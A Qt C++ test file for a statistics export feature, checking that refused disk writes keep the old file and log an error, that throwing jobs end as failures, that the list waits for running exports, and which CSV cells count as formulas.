        QCOMPARE(csvFormulaCells(raw).value_or(QStringList()), (QStringList{"=1+1", "@x", "\tA", "\rB", "+A1", "-1+2"}));
    }

    // An export the disk refuses leaves the old file as it was, ends with false and says so in
    // the system log.
    void refusedWriteKeepsTheOldFile_data() { addZonesAndFormats(); }

    void refusedWriteKeepsTheOldFile()
    {
        QFETCH(int, format);
        ExportFixture fixture;
        fixture.seedDecember();
        const QString path = fixture.path(QStringLiteral("power"), format);
        {
            // The inner scope closes the file, which flushes the old content to disk before the
            // export tries to replace it.
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("the old export");
        }
        WholeFileWriter::failWritesAfterForTesting(500);
        // Has to be registered before the export runs. QtTest also fails the test if the announced
        // warning never comes, so this line checks that the warning is given.
        QTest::ignoreMessage(QtWarningMsg, QRegularExpression("^Statistics export: .* was not written"));
        const bool written = fixture.run([&](StationsListModel &list) {
            list.exportAveragePower(fixture.url(QStringLiteral("power"), format), {kNorth, kNorth2}, format,
                                    local(12, 1, 0), local(12, 1, 0), true, 3600);
        });
        // The setting is static and would affect later exports too. It is reset before any check,
        // because a failing QVERIFY leaves the function at once; that is why the result is first
        // kept in a variable.
        WholeFileWriter::failWritesAfterForTesting(-1);
        QVERIFY(!written);
        QCOMPARE(readAll(path), QByteArray("the old export"));
        // One file means the old export alone, with no temporary file left beside it.
        QCOMPARE(QDir(fixture.out.path()).entryList(QDir::Files).size(), 1);
        // Looks for an error entry that names the target path. It drains the log on each call, so
        // the repeated attempts below also see an entry that arrives late.
        const auto logged = [&fixture, &path] {
            fixture.logModel.drainPending();  // rather than wait for the log's periodic write
            for (int row = 0; row < fixture.logModel.rowCount(); ++row) {
                const QModelIndex entry = fixture.logModel.index(row);
                if (entry.data(PIRUNLogListModel::TypeRole).toString() == QStringLiteral("error")
                    && entry.data(PIRUNLogListModel::MessageRole).toString().contains(path))
                    return true;
            }
            return false;
        };
        QTRY_VERIFY_WITH_TIMEOUT(logged(), 10000);
    }

    // A job that throws ends like a failed write.
    void thrownJobEndsWithFalse()
    {
        StatisticsExportRunner runner;
        QSignalSpy finished(&runner, &StatisticsExportRunner::finished);
        // The return type is spelled out because a lambda that only throws would be deduced as
        // void. The second job shows that the runner still works after the exception.
        runner.start([]() -> bool { throw std::runtime_error("broken"); });
        runner.start([] { return true; });
        QTRY_COMPARE_WITH_TIMEOUT(finished.count(), 2, 30000);
        // The jobs may finish in either order, so the results are compared as a set. With exactly
        // two signals, a set holding both values means one of each.
        QCOMPARE(QSet<bool>({finished.at(0).first().toBool(), finished.at(1).first().toBool()}),
                 (QSet<bool>{false, true}));
    }

    // The list waits for its running exports when it goes, so they never read a closed database.
    void listWaitsForRunningExports()
    {
        ExportFixture fixture;
        fixture.seedDecember();
        // Called directly and not through run(), which would wait for the end. Two months of
        // hourly rows give the export enough work to be still going when the list is destroyed.
        fixture.list->exportAveragePower(fixture.url("late"), {kNorth, kNorth2}, 0, local(11, 1, 0),
                                         local(12, 31, 0), true, 3600);
        // The destructor has to block until the export is done; only then can the file be read on
        // the next line without running the event loop.
        fixture.list.reset();
        // November's 30 days and December's 31 make 61, so 1464 hourly rows are expected,
        // including the days without readings. The last line must be the final hour, which shows
        // that the file is complete and ends without a line break.
        const QList<QByteArray> lines = readAll(fixture.path("late")).split('\n');
        // The header's names hold line breaks: count the rows by their keys.
        QCOMPARE(std::count_if(lines.cbegin(), lines.cend(), [](const QByteArray &line) { return line.startsWith("2023-"); }),
                 61 * 24);
        QVERIFY(lines.last().startsWith("2023-12-31 23:00"));
    }
};

// Supplies main() with an application object, which the signals and event loops above rely on. The
// .moc include has to stay after the class, because a Q_OBJECT class defined in a .cpp file gets
// its meta-object code from there.
QTEST_MAIN(TestStatisticsExportJobs)
#include "tst_statisticsexportjobs.moc"
